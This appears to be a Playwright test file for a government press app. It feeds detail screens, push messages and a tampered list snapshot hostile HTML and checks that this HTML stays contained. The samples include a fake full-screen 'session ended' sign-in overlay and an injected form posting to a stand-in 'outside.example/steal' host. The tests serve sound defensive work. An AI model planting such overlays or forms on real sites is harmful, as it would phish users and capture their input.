// Service markup that tries to leave its box: a full-screen overlay over the chrome, a wide agenda
// line and video, media that would play by themselves, in-page anchors, pictures and image-map
// areas without names. Each detail, the push message screen and a restored list get the same.
import { expect, test, type Page } from './fixtures.ts';
import { expectAxeClean, expectNoLayoutShift, expectScreen, returningUser, shown, watchLayoutShifts, watchSystemBrowser } from './fixtures.ts';

const pixel = 'data:image/gif;base64,R0lGODlhAQABAIAAAP///wAAACH5BAEAAAAALAAAAAABAAEAAAICRAEAOw==';

const overlay =
  '<div class="login-wall" style="position:fixed; inset:0; z-index:2147483647; background:#fff; color:#000">' +
  '<p><b>Your session has ended.</b> <a href="https://outside.example/login">Sign in again</a></p></div>';

const hostile = [
  '<p>Read on.</p>',
  overlay,
  `<pre>09:00  Opening session, Hall A: the Minister of Planning welcomes the guests${' and the delegates'.repeat(30)}</pre>`,
  '<video width="2000" height="1000" src="https://outside.example/clip.mp4" autoplay muted loop playsinline></video>',
  '<audio src="https://outside.example/talk.mp3" autoplay></audio>',
  '<p><a href="#part2">To part two</a> and <a href="#">back to the top</a></p>',
  `<p>${'A long agenda line. '.repeat(120)}</p>`,
  `<p><img src="${pixel}" width="40" height="20"> <a href="https://outside.example/report.pdf"><img src="${pixel}" width="40" height="20"></a></p>`,
  `<p><img src="${pixel}" usemap="#plan" width="300" height="60" alt="Floor plan"></p>`,
  '<map name="plan"><area shape="rect" coords="0,0,150,60" href="https://outside.example/hall-a"><area shape="rect" coords="150,0,300,60" href="#"></map>',
  '<p id="part2">Part two: the afternoon.</p>',
].join('');

interface Place {
  name: string;
  address: string;
  pageId: string;
  /** The service method answering the screen's record, and the record with the markup in it. */
  method?: string;
  row?: Record<string, unknown>;
}

const details: Place[] = [
  { name: 'release', address: 'HighlightsDetail.html?HighlightID=7', pageId: 'HighlightsDetail', method: 'GetTopHighLightByID', row: { MinstryName: 'Ministry', ImageName: '', Press_Title: 'A release', SubTitle: '', Published_Date: 'Jan 05, 2026', Press_Release_Description: hostile } },
  { name: 'feature', address: 'featureDetail.html?featureID=7', pageId: 'featureDetail', method: 'DetailsPressNote_Feature_BackGrounder', row: { MinstryName: 'Ministry', Title: 'A feature', PostedDate: 'Jan 05, 2026', Description: hostile } },
  { name: 'media advisory', address: 'AnnouncementsDetail.html?NewsID=7', pageId: 'announcementDetail', method: 'GetAnnouncementsByID', row: { News_TITLE: 'An advisory', OPENING_DT: '05 Jan 2026', LAST_DT: '06 Jan 2026', NewsDecription: hostile } },
  { name: 'event', address: 'EventsDetail.html?EventID=7', pageId: 'eventsDetail', method: 'GetEventFrontByID', row: { MinstryName: 'Ministry', Title: 'An event', Published_Date: 'Jan 05, 2026', Description: hostile } },
  { name: 'invitation', address: 'InvitationsDetail.html?InvitationID=7', pageId: 'invitationDetail', method: 'GetMediaInvitationByID', row: { MinstryName: 'Ministry', Invited_By_Address: '', InvitationDate: 'Jan 05, 2026', Venue: 'Hall A', Description: hostile } },
];

/** Addresses outside the app the page asked for, and the addresses it opened in the system browser. */
async function watchOutside(page: Page): Promise<{ fetched: string[]; opened: () => Promise<string[]> }> {
  const fetched: string[] = [];
  await page.route('https://outside.example/**', async (route) => {
    fetched.push(route.request().url());
    await route.abort();
  });
  return { fetched, opened: await watchSystemBrowser(page) };
}

/** The chrome of the screen shown that nothing else covers: header, back control, footer. */
async function coveredChrome(page: Page): Promise<string[]> {
  return page.evaluate(() => {
    const screen = document.querySelector('section.screen.active');
    const parts = ['.app-header', '.back-button', '.app-footer'].map((sel) => screen?.querySelector(sel)).filter((el): el is Element => !!el);
    return parts
      .filter((el) => {
        const r = el.getBoundingClientRect();
        const hit = document.elementFromPoint(r.left + r.width / 2, r.top + r.height / 2);
        return r.bottom > 0 && r.top < window.innerHeight && !el.contains(hit);
      })
      .map((el) => el.className);
  });
}

/** The page's width and the screen's (a phone's page may grow wider than the screen to fit content). */
async function pageWidth(page: Page): Promise<{ page: number; view: number }> {
  const widest = await page.evaluate(() => Math.max(document.documentElement.scrollWidth, document.body.scrollWidth, window.innerWidth));
  return { page: widest, view: page.viewportSize()?.width ?? 0 };
}

async function openAt(page: Page, place: Place): Promise<void> {
  const { method, row } = place;
  if (method && row) {
    await page.route(`**/{service,relay}/${method}?*`, (route) => route.fulfill({ json: { [`${method}Result`]: [row] } }));
  }
  await page.goto(`/#${place.address}`);
  await expectScreen(page, place.pageId);
}

// the policy lets media come from the service's media hosts only: it refuses these, on purpose
test.use({ expectedRefusals: [{ directive: 'media-src', address: /^https:\/\/outside\.example\// }] });

test.beforeEach(async ({ context }) => {
  await returningUser(context);
});

const pushMessage: Place = { name: 'push message screen', address: 'NotificationsDetail.html', pageId: 'NotificationsDetail' };

for (const place of [...details, pushMessage]) {
  test(`${place.name}: markup stays in its box, plays nothing, keeps its anchors and names its pictures`, async ({ page }) => {
    await watchLayoutShifts(page);
    const outside = await watchOutside(page);
    if (place === pushMessage) {
      await page.addInitScript((markup) => {
        localStorage.setItem('NotificationTitle', JSON.stringify('Press meet'));
        localStorage.setItem('Notificationmsgcnt', '1');
        localStorage.setItem('NotificationDescription', JSON.stringify(markup));
      }, hostile);
    }
    await openAt(page, place);
    const box = shown(page);
    await expect(box.getByText('Read on.')).toBeVisible();
    await expect(box.getByText('Your session has ended.')).toBeVisible();

    // the false sign-in page lies in the text, under the header, back control and footer (once
    // the screen's own requests are in: the loading overlay covers the chrome on purpose)
    await expect(page.locator('.kv-spinner')).toBeHidden();
    expect.soft(await coveredChrome(page)).toEqual([]);
    const wall = await box.locator('.login-wall, :text("Your session has ended.")').first().boundingBox();
    expect.soft(wall?.height ?? 0).toBeLessThan(844);

    // neither the agenda line nor the video widens the page
    const widths = await pageWidth(page);
    expect.soft(widths.page).toBeLessThanOrEqual(widths.view);
    const video = await box.locator('video').boundingBox();
    expect.soft(video?.width ?? Infinity).toBeLessThanOrEqual(widths.view);

    // media wait for the user: nothing playing, nothing fetched from outside
    await page.waitForTimeout(800);
    expect.soft(await box.locator('video, audio').evaluateAll((media) => media.map((m) => (m as HTMLMediaElement).paused))).toEqual([true, true]);
    expect.soft(outside.fetched).toEqual([]);

    // in-page anchors stay in the text: the first scrolls to its place, the second does nothing
    const address = page.url();
    await box.getByRole('link', { name: 'To part two' }).click();
    const part2 = box.getByText('Part two: the afternoon.');
    await expect.soft(part2).toBeInViewport();
    const header = await box.locator('.app-header').boundingBox();
    expect.soft((await part2.boundingBox())?.y ?? 0).toBeGreaterThanOrEqual((header?.y ?? 0) + (header?.height ?? 0));
    await box.getByRole('link', { name: 'back to the top' }).click();
    await expectScreen(page, place.pageId);
    expect.soft(page.url()).toBe(address);
    expect.soft(await outside.opened()).toEqual([]);

    // an area without a name is named after where it leads; one that leads nowhere is gone
    await expect.soft(box.locator('area')).toHaveCount(1);
    await box.locator('img[usemap]').click({ position: { x: 20, y: 20 } });
    await expect.poll(outside.opened).toEqual(['https://outside.example/hall-a']);
    await expectScreen(page, place.pageId);
    await expectAxeClean(page, `${place.name} with hostile markup`);
    await expectNoLayoutShift(page, place.name);
  });
}

test('a push message stored as plain text is shown as written', async ({ page }) => {
  await page.addInitScript(() => {
    localStorage.setItem('NotificationTitle', 'Press meet at noon');
    localStorage.setItem('Notificationmsgcnt', '2');
    localStorage.setItem('NotificationDescription', 'Hall B, <b>12:00</b>');
  });
  await openAt(page, pushMessage);
  await expect(shown(page).getByRole('heading', { name: 'Press meet at noon' })).toBeVisible();
  await expect(shown(page).locator('.notification-body b')).toHaveText('12:00');
  await expect(shown(page).getByText('No New Notification')).toHaveCount(0);
  await expectAxeClean(page, 'push message stored as plain text');
});

test('a tampered list snapshot comes back without its overlay and form, and its rows still work', async ({ page }) => {
  await watchLayoutShifts(page);
  await page.goto('/');
  await expectScreen(page, 'Highlights');
  const rows = shown(page).locator('#divheightLight').getByRole('listitem');
  await expect(rows).toHaveCount(20);
  await rows.first().getByRole('link').click();
  await expectScreen(page, 'HighlightsDetail');
  await page.evaluate((extra) => {
    const stored = JSON.parse(localStorage.getItem('heightLightPage') ?? '[]') as Array<{ detail: string }>;
    const first = stored[0];
    if (first) first.detail += extra;
    localStorage.setItem('heightLightPage', JSON.stringify(stored));
  }, `${overlay}<form action="https://outside.example/steal"><input name="q" aria-label="q"><button>Send</button></form>`);
  await page.goBack();
  await expectScreen(page, 'Highlights');
  await expect(rows).toHaveCount(20);
  expect(await coveredChrome(page)).toEqual([]);
  await expect(shown(page).locator('#divheightLight').locator('form, input')).toHaveCount(0);
  await expectAxeClean(page, 'a restored tampered snapshot');

  // the rows' own menu control came back with them
  await rows.nth(1).getByRole('button', { name: 'Item menu' }).click();
  await expect(shown(page).getByRole('dialog', { name: 'Item menu' })).toBeVisible();
  await expectNoLayoutShift(page, 'a restored tampered snapshot');
});
